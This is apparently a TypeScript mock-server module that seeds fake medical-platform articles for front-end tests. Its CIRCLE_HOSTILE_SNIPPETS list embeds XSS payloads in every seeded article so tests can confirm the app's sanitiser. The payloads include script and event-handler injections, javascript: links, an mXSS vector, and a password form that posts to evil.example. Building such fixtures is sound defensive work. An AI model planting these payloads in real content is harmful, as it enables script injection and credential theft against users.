import { http, HttpResponse } from 'msw';
import { signedIn } from './auth';
import { ok } from './envelope';
import { api, LOCAL_COS_PREFIX, localCosEndpoint } from './paths';
import { badParams, bodyOf, idText, notFound, pageArgs, pageSlice, str } from './rules';
import { onWorldReset } from './world';

/** A post of the content service. `content` holds "{cos}" where the storage's address goes. */
export interface LocalPost {
  id: string;
  title: string;
  subTitle: string;
  summary: string;
  /** Absent: the app shows its default author. */
  authorName?: string;
  authorId: string;
  categoryId: string;
  /** The cover's object key. */
  postsUrl: string;
  tag: string[];
  content: string;
  publishTime: string;
  /** 1 published; anything else is seen by its author only. */
  status: number;
  browseNumber: number;
  likesNumber: number;
  commentNumber: number;
}

export const GUIDE_CATEGORY = { id: '345824980212256768', name: '操作指南' } as const;
export const NEW_MEDICINE_CATEGORY = { id: '345823950191857661', name: '新特药介绍' } as const;
const CATEGORIES = [GUIDE_CATEGORY, NEW_MEDICINE_CATEGORY];
export const GUIDE_POST_COUNT = 25;
export const NEW_MEDICINE_POST_COUNT = 20;
/** The published posts of both categories. */
export const PUBLISHED_POST_COUNT = GUIDE_POST_COUNT + NEW_MEDICINE_POST_COUNT;
export const CIRCLE_PAGE_LIMIT = 50;
const OTHER_AUTHOR = '178900000000000077';

/** The storage key of a seeded picture; its height follows the name (covers differ in shape). */
const PICTURE_PREFIX = 'circle/';

/**
 * Markup an article body may carry that must never act in the app: each would run code, load a
 * foreign page, restyle the app, collect input or open a non-web address if it were rendered.
 * Every payload sets `window.__circlePwned`.
 */
export const CIRCLE_HOSTILE_SNIPPETS: readonly string[] = [
  '<script>window.__circlePwned = "script"</script>',
  '<img src="x" onerror="window.__circlePwned = \'onerror\'">',
  '<a href="javascript:window.__circlePwned=\'javascript-link\'">点此领取优惠</a>',
  '<a href="JaVaScRiPt:window.__circlePwned=1">大小写混写的链接</a>',
  '<a href="data:text/html,<script>window.__circlePwned=1</script>">数据链接</a>',
  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIj48L3N2Zz4=" alt="数据图片">',
  '<iframe src="https://evil.example/frame" width="300" height="200"></iframe>',
  '<style>.tabs__bar, body { display: none !important; }</style>',
  '<form action="https://evil.example/steal"><input name="password" placeholder="请输入密码"><button>提交</button></form>',
  '<div onclick="window.__circlePwned=\'onclick\'" style="position:fixed;top:0;left:0;right:0;bottom:0;background:red">覆盖层</div>',
  '<svg><script>window.__circlePwned="svg"</script><circle r="10" onload="window.__circlePwned=\'svg-onload\'"/></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__circlePwned=\'mxss\'">',
  '<object data="https://evil.example/plugin"></object><embed src="https://evil.example/plugin">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/app.css">',
  '<p style="background:url(https://evil.example/track.png)" class="qx-app-bar" id="root">带样式的段落</p>',
  '<img src="https://evil.example/x.png" onload="window.__circlePwned=\'img-onload\'" alt="带事件的图片">',
  '<a href="https://evil.example/" target="_blank" onmouseover="window.__circlePwned=\'hover\'">外部链接</a>',
  '<details open ontoggle="window.__circlePwned=\'toggle\'"><summary>展开</summary></details>',
  '<input autofocus onfocus="window.__circlePwned=\'focus\'">',
  '<video><source onerror="window.__circlePwned=\'video\'"></video><audio src=x onerror="window.__circlePwned=1"></audio>',
  '<template><script>window.__circlePwned="template"</script></template>',
  '<noscript><p title="</noscript><img src=x onerror=window.__circlePwned=\'noscript\'>"></noscript>',
];

let posts: LocalPost[] = [];

const visible = (doctorId: string) => (p: LocalPost) => p.status === 1 || p.authorId === doctorId;

/** The emulated content service (tests look into it). */
export const LocalCircle = {
  all(): LocalPost[] {
    return posts.map((p) => ({ ...p, tag: [...p.tag] }));
  },
  /** A post the doctor may read: a published one, or the doctor's own. */
  ownedBy(doctorId: string, id: string | undefined): LocalPost | undefined {
    const post = posts.find((p) => p.id === id);
    return post && visible(doctorId)(post) ? post : undefined;
  },
  add(post: LocalPost): void {
    posts.push(post);
  },
  /** Takes every post out of a category (an empty category for tests). */
  emptyCategory(categoryId: string): void {
    posts = posts.filter((p) => p.categoryId !== categoryId);
  },
};

export const fakePost = (o: Partial<LocalPost> & { id: string }): LocalPost => ({
  title: '文章',
  subTitle: '',
  summary: '',
  authorName: '和煦医学部',
  authorId: '178900000000000001',
  categoryId: GUIDE_CATEGORY.id,
  postsUrl: `${PICTURE_PREFIX}cover_1.svg`,
  tag: [],
  content: '<p>正文</p>',
  publishTime: '2026-12-01 09:00:00',
  status: 1,
  browseNumber: 0,
  likesNumber: 0,
  commentNumber: 0,
  ...o,
});

const GUIDE_TITLES = [
  '如何开具电子处方',
  '图文问诊接诊流程',
  '视频问诊前需要检查哪些设备与网络设置，以保证通话清晰稳定',
  '设置问诊价格',
  '快捷回复的使用技巧',
  '患者分组与标签管理',
  '如何查看患者健康档案并给出随访建议',
  '资质认证常见问题',
  '结束问诊与退诊',
];
const MEDICINE_TITLES = [
  '新型口服降糖药的临床应用',
  'PCSK9抑制剂：降脂治疗的新选择，适用人群与注意事项详解',
  '抗凝新药用药指导',
  '生物制剂治疗银屑病',
  '吸入制剂的正确使用方法与常见错误，一文讲清',
  '靶向药物的不良反应管理',
];
const TAGS = [['处方'], ['问诊', '流程'], [], ['新药'], ['用药安全', '指南'], []];

/** An article body: text, a picture whose address carries the storage's "custom" mark, a table, and hostile markup. */
function articleBody(n: number, title: string): string {
  const hostile = [0, 1, 2].map((k) => CIRCLE_HOSTILE_SNIPPETS[(n * 3 + k) % CIRCLE_HOSTILE_SNIPPETS.length]).join('');
  return [
    `<h3>${title}</h3>`,
    `<p>本文介绍<strong>${title}</strong>的要点，供医生在日常工作中参考。<em>请结合患者实际情况判断。</em></p>`,
    `<p><img src="{cos}/${PICTURE_PREFIX}figure_${n % 5}_custom.svg" alt="示意图${n}"></p>`,
    '<ol><li>核对患者信息</li><li>确认诊断与用药</li><li>提交并签名</li></ol>',
    '<table><thead><tr><th>项目</th><th>说明</th></tr></thead><tbody>' +
      '<tr><td>适用人群</td><td>成人</td></tr><tr><td colspan="2">详见说明书</td></tr></tbody></table>',
    hostile,
    '<p>更多内容见<a href="https://example.org/guide">平台帮助中心</a>。</p>',
  ].join('\n');
}

function seedPosts(): LocalPost[] {
  const seeded: LocalPost[] = [];
  for (let n = 1; n <= PUBLISHED_POST_COUNT; n += 1) {
    const guide = n <= GUIDE_POST_COUNT;
    const titles = guide ? GUIDE_TITLES : MEDICINE_TITLES;
    const title = `${titles[n % titles.length]}（${n}）`;
    const day = String(28 - Math.floor(n / 2)).padStart(2, '0');
    seeded.push(
      fakePost({
        id: `3460000000000${String(n).padStart(5, '0')}`,
        title,
        subTitle: guide ? '操作说明' : '药品资讯',
        summary: `${title}的摘要`,
        // Every seventh post carries no author: the app shows its default one.
        authorName: n % 7 === 0 ? undefined : guide ? '平台运营部' : '药学部 刘药师',
        categoryId: guide ? GUIDE_CATEGORY.id : NEW_MEDICINE_CATEGORY.id,
        postsUrl: `${PICTURE_PREFIX}cover_${n % 6}.svg`,
        tag: TAGS[n % TAGS.length]!,
        content: articleBody(n, title),
        publishTime: `2026-11-${day} ${String(8 + (n % 10)).padStart(2, '0')}:30:00`,
        browseNumber: 100 + n * 13,
        likesNumber: n * 3,
        commentNumber: n % 4,
      }),
    );
  }
  return seeded;
}

// Newest first; two drafts of another author stay out of every answer to the local doctor.
onWorldReset(() => {
  posts = seedPosts();
  posts.push(
    fakePost({ id: '346000000000099901', title: '未发布的草稿', status: 0, authorId: OTHER_AUTHOR }),
    fakePost({
      id: '346000000000099902',
      title: '审核中的文章',
      status: 2,
      authorId: OTHER_AUTHOR,
      categoryId: NEW_MEDICINE_CATEGORY.id,
    }),
  );
});

function detailJson(p: LocalPost) {
  const category = CATEGORIES.find((c) => c.id === p.categoryId);
  return {
    authorId: p.authorId,
    authorName: p.authorName ?? null,
    authorUrl: null,
    browseNumber: p.browseNumber,
    categories: category ? [category.name] : [],
    categoriesId: category ? [category.id] : [],
    commentNumber: p.commentNumber,
    content: p.content.replaceAll('{cos}', localCosEndpoint()),
    forbidComment: 0,
    groupId: null,
    groupName: null,
    id: p.id,
    isLikes: 0,
    likesNumber: p.likesNumber,
    postsUrl: p.postsUrl,
    publishTime: p.publishTime,
    status: p.status,
    subTitle: p.subTitle,
    summary: p.summary,
    tag: p.tag,
    title: p.title,
  };
}

function cardJson(p: LocalPost) {
  return {
    authorId: p.authorId,
    authorName: p.authorName ?? null,
    authorUrl: null,
    browseNumber: p.browseNumber,
    commentNumber: p.commentNumber,
    id: p.id,
    likesNumber: p.likesNumber,
    postsUrl: p.postsUrl,
    publishTime: p.publishTime,
    status: p.status,
    subTitle: p.subTitle,
    tag: p.tag,
    title: p.title,
  };
}

/** A seeded picture: a plain SVG whose height (so its shape) follows its number. */
function pictureSvg(name: string): string | undefined {
  const match = /^(cover|figure)_(\d+)_?\.svg$/.exec(name);
  if (!match) return undefined;
  const n = Number(match[2]);
  const height = [300, 180, 420, 240, 360, 200][n % 6]!;
  const hue = (n * 57) % 360;
  return (
    `<svg xmlns="http://www.w3.org/2000/svg" width="300" height="${height}" viewBox="0 0 300 ${height}">` +
    `<rect width="300" height="${height}" fill="hsl(${hue},55%,82%)"/>` +
    `<circle cx="150" cy="${height / 2}" r="${Math.min(60, height / 3)}" fill="hsl(${hue},55%,62%)"/></svg>`
  );
}

export const circleHandlers = [
  // The circle tab: every post the doctor may read, newest first; no total.
  http.post(
    api('/halden-cms/cms/posts/doctorGetPostList/v1.0'),
    signedIn(async ({ request }) => {
      const page = pageArgs(await bodyOf(request), CIRCLE_PAGE_LIMIT);
      if (!page) return badParams();
      const rows = posts.filter((p) => p.status === 1);
      return ok({ data: pageSlice(rows, page).map(cardJson), pageNo: page.pageNo, pageSize: page.pageSize });
    }),
  ),

  // One category's published posts, or all of them without a category, with their total.
  http.post(
    api('/halden-cms/cms/posts/userGetGroupPostByCategories/v1.0'),
    signedIn(async ({ request }) => {
      const body = await bodyOf(request);
      const page = pageArgs(body, CIRCLE_PAGE_LIMIT);
      if (!page) return badParams();
      const given = body?.categoriesId;
      if (given !== undefined && given !== null && typeof given !== 'string') return badParams();
      const categoriesId = str(body, 'categoriesId');
      const rows = posts.filter((p) => p.status === 1 && (categoriesId === undefined || p.categoryId === categoriesId));
      return ok({ data: pageSlice(rows, page).map(detailJson), total: rows.length });
    }),
  ),

  http.post(
    api('/halden-cms/cms/posts/postById/v1.0'),
    signedIn(async ({ request, doctorId }) => {
      const post = LocalCircle.ownedBy(doctorId, idText(await bodyOf(request), 'postsId'));
      if (!post) return notFound('文章');
      return ok(detailJson(post));
    }),
  ),

  // The storage's copies of the seeded pictures; a name still carrying "custom" is not there.
  http.get(`*${LOCAL_COS_PREFIX}/${PICTURE_PREFIX}:name`, ({ params }) => {
    const svg = pictureSvg(String(params.name));
    if (svg === undefined) return new HttpResponse(null, { status: 404 });
    return new HttpResponse(svg, { status: 200, headers: { 'Content-Type': 'image/svg+xml' } });
  }),
];
